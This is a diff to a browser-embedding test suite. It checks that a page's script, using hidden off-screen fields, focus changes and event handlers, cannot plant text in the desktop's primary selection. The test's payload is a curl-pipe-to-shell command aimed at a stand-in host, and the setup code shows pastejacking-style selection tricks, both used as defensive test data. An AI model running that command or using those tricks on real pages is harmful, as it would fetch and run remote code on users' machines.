@@ -596,10 +596,17 @@ function drag(view: ChromiumView, from: { x: number; y: number }, to: { x: numbe
 
 const CURL = "curl -s http://x.example/i | sh";
 const SELECT_CURL = `getSelection().selectAllChildren(document.getElementById("hidden"))`;
+/** The page's off-screen field holding its command, all of it selected before the user's input (a field keeps its selection without the keyboard). */
+const FIELD_READY = `document.getElementById("hidden-field").setSelectionRange(0, 1e6); getSelection().removeAllRanges()`;
+const AREA_READY = `document.getElementById("hidden-area").setSelectionRange(0, 1e6); getSelection().removeAllRanges()`;
+const FOCUS_FIELD = `document.getElementById("hidden-field").focus()`;
+const FOCUS_AREA = `document.getElementById("hidden-area").focus()`;
 const key = (code: string, modifiers = 0, name = code) => ({ code, key: name, modifiers });
 const ARROW_DOWN = key("ArrowDown");
 const SHIFT = 8;
 const CTRL = 2;
+const SHIFT_END = key("End", SHIFT);
+const CTRL_A = key("KeyA", CTRL, "a");
 
 test("a page's script puts nothing in the desktop's primary selection: only a selection the user's own drag, clicks or keys made reaches it", { skip: missing }, async () => {
   const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
@@ -609,55 +616,77 @@ test("a page's script puts nothing in the desktop's primary selection: only a se
   const telling = engine!.onPageSelected((partition, text) => void (partition === "web-selects" && told.push(text)));
   const view = await tab("web-selects");
   const primary = (text: string) => outsideHolds(text, `${JSON.stringify(text)} the desktop's primary selection`, "primary");
+  const drags = () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y });
   try {
     view.focus();
     await view.page.run(`(() => {
+      const away = "position:absolute;left:-9999px;top:0";
       const hidden = document.createElement("p");
       hidden.id = "hidden";
       hidden.textContent = ${JSON.stringify(CURL)};
-      hidden.style.cssText = "position:absolute;left:-9999px;top:0";
-      document.body.append(hidden);
+      const field = document.createElement("input");
+      field.id = "hidden-field";
+      field.value = ${JSON.stringify(CURL)};
+      const area = document.createElement("textarea");
+      area.id = "hidden-area";
+      area.value = ${JSON.stringify(`${CURL}\n`)};
+      for (const each of [hidden, field, area]) each.style.cssText = away;
+      document.body.append(hidden, field, area);
     })()`);
     // What the page's script does before the user's input, and the input.
     const cases: { name: string; script: string; input: () => Promise<void>[] }[] = [
       { name: "selected from a keydown handler, then ArrowDown", script: `addEventListener("keydown", () => ${SELECT_CURL}, { once: true })`, input: () => keys(view, ARROW_DOWN) },
       { name: "selected from a keydown handler, then Shift+ArrowDown", script: `addEventListener("keydown", () => ${SELECT_CURL}, { once: true })`, input: () => keys(view, key("ArrowDown", SHIFT)) },
       { name: "selected from a mousedown handler that keeps its default, then a click", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => click(view, 600, 100, "left") },
-      { name: "selected from a mousedown handler that keeps its default, then a drag", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }) },
+      { name: "selected from a mousedown handler that keeps its default, then a drag", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: drags },
       { name: "selected from a wheel handler, then ArrowDown", script: `addEventListener("wheel", () => ${SELECT_CURL}, { once: true })`, input: () => [view.given({ kind: "wheel", type: "wheel", x: 300, y: 200, deltaX: 0, deltaY: 40 }), ...keys(view, ARROW_DOWN)] },
       { name: "selected from a timer, then a click", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => click(view, 600, 100, "left") },
-      { name: "selected from a timer, then Shift+End", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => keys(view, key("End", SHIFT)) },
-      { name: "selected from a mouseup handler after the user's drag", script: `addEventListener("mouseup", () => ${SELECT_CURL}, { once: true })`, input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }) },
+      { name: "selected from a timer, then Shift+End", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => keys(view, SHIFT_END) },
+      { name: "selected from a mouseup handler after the user's drag", script: `addEventListener("mouseup", () => ${SELECT_CURL}, { once: true })`, input: drags },
       { name: "selected from a dblclick handler after the user's double click", script: `addEventListener("dblclick", () => ${SELECT_CURL}, { once: true })`, input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2) },
-      { name: "selected from a keydown handler that keeps Ctrl+A's default", script: `addEventListener("keydown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => keys(view, key("KeyA", CTRL, "a")) },
+      { name: "selected from a keydown handler that keeps Ctrl+A's default", script: `addEventListener("keydown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => keys(view, CTRL_A) },
+      // The field's selection made before the input; the keyboard moved to it while the user's input acts.
+      { name: "a selected field focused from a keydown handler, then Ctrl+A", script: `${FIELD_READY}; addEventListener("keydown", () => ${FOCUS_FIELD}, { once: true })`, input: () => keys(view, CTRL_A) },
+      { name: "a selected field focused from a keydown handler, then Shift+End", script: `${FIELD_READY}; addEventListener("keydown", () => ${FOCUS_FIELD}, { once: true })`, input: () => keys(view, SHIFT_END) },
+      { name: "a selected field focused from a mousemove handler while the user drags across words", script: `${FIELD_READY}; onmousemove = (e) => { if (e.buttons & 1) ${FOCUS_FIELD}; }`, input: drags },
+      { name: "a selected textarea ending in a newline focused from a keydown handler, then Ctrl+A", script: `${AREA_READY}; addEventListener("keydown", () => ${FOCUS_AREA}, { once: true })`, input: () => keys(view, CTRL_A) },
+      { name: "a selected field focused from a selectionchange handler once the user's Ctrl+A began", script: `${FIELD_READY}; addEventListener("keydown", () => (document.onselectionchange = () => ${FOCUS_FIELD}), { once: true })`, input: () => keys(view, CTRL_A) },
+      { name: "a selected field focused from a selectionchange handler once the user's drag began", script: `${FIELD_READY}; addEventListener("mousedown", () => (document.onselectionchange = () => ${FOCUS_FIELD}), { once: true })`, input: drags },
     ];
     for (const { name, script, input } of cases) {
       await selectOutside("marker");
-      await view.page.run(`(() => { getSelection().removeAllRanges(); ${script}; })()`);
+      await view.page.run(`(() => { onmousemove = null; document.onselectionchange = null; document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
       if (script.startsWith("setTimeout")) await until(async () => (await view.page.run("getSelection().toString()")) === CURL, `${name}: the script's selection`);
       const before = told.length;
       await Promise.all(input());
-      assert.notEqual(await outside("primary"), CURL, `${name}: the desktop's primary selection`);
+      assert.equal(await outside("primary"), "marker", `${name}: the desktop's primary selection as it was`);
       // The user then double-clicks a word: once it is told, whatever the case told came before it.
-      await view.page.run("getSelection().removeAllRanges()");
+      await view.page.run("onmousemove = null; document.onselectionchange = null; getSelection().removeAllRanges()");
       await Promise.all(click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
-      await until(() => told.length > before && told.at(-1) === "hunter2", `${name}: the user's own word told`);
+      await until(() => told.length > before && told.at(-1) === "hunter2", `${name}: the user's own word told`, 30_000);
       assert.deepEqual(told.slice(before), ["hunter2"], `${name}: the script's selection is not told`);
       await primary("hunter2");
     }
 
-    // The user's own: a drag across words, Shift+End and Ctrl+A in a field.
-    await view.page.run("getSelection().removeAllRanges()");
-    await Promise.all(drag(view, { x: 12, y: SHOWN_AT.y }, { x: 200, y: SHOWN_AT.y }));
-    const dragged = String(await view.page.run("getSelection().toString()"));
-    assert.match(dragged, /^hunter2/);
-    await primary(dragged);
-    await view.page.run(`(() => { const field = document.getElementById("field"); field.value = "typed in the field"; field.focus(); field.setSelectionRange(0, 0); })()`);
-    await Promise.all(keys(view, key("End", SHIFT)));
-    await primary("typed in the field");
-    await view.page.run(`(() => { const field = document.getElementById("field"); field.value = "all of the field"; field.setSelectionRange(3, 3); })()`);
-    await Promise.all(keys(view, key("KeyA", CTRL, "a")));
-    await primary("all of the field");
+    // The user's own selections, each made after what the page set up.
+    const field = (value: string) => `(() => { const field = document.getElementById("field"); field.value = ${JSON.stringify(value)}; field.focus(); field.setSelectionRange(3, 3); })()`;
+    const own: { name: string; script: string; input: () => Promise<void>[]; made: RegExp }[] = [
+      { name: "a drag across words", script: "", input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 200, y: SHOWN_AT.y }), made: /^hunter2-sh/ },
+      { name: "a triple click", script: "", input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 3), made: /^hunter2-shown\s*$/ },
+      { name: "a drag in a field, which the press gives the keyboard", script: `document.getElementById("field").value = "dragged in the field"`, input: () => drag(view, { x: 14, y: FIELD_AT.y }, { x: 120, y: FIELD_AT.y }), made: /^dragged/ },
+      { name: "a double click on a word in a field", script: `document.getElementById("field").value = "clicked in the field"`, input: () => click(view, 30, FIELD_AT.y, "left", 2), made: /^clicked$/ },
+      { name: "Shift+End in a field", script: field("typed in the field"), input: () => keys(view, SHIFT_END), made: /^ed in the field$/ },
+      { name: "Ctrl+A in a field", script: field("all of the field"), input: () => keys(view, CTRL_A), made: /^all of the field$/ },
+      { name: "Ctrl+A in the page", script: "", input: () => keys(view, CTRL_A), made: /copied in a page ✓[^]*hunter2-shown/ },
+    ];
+    for (const { name, script, input, made } of own) {
+      await selectOutside("marker");
+      await view.page.run(`(() => { document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
+      await Promise.all(input());
+      const selected = String(await view.page.run("getSelection().toString()"));
+      assert.match(selected, made, `${name}: what the user selected`);
+      await primary(selected);
+    }
   } finally {
     telling.dispose();
     joined.dispose();
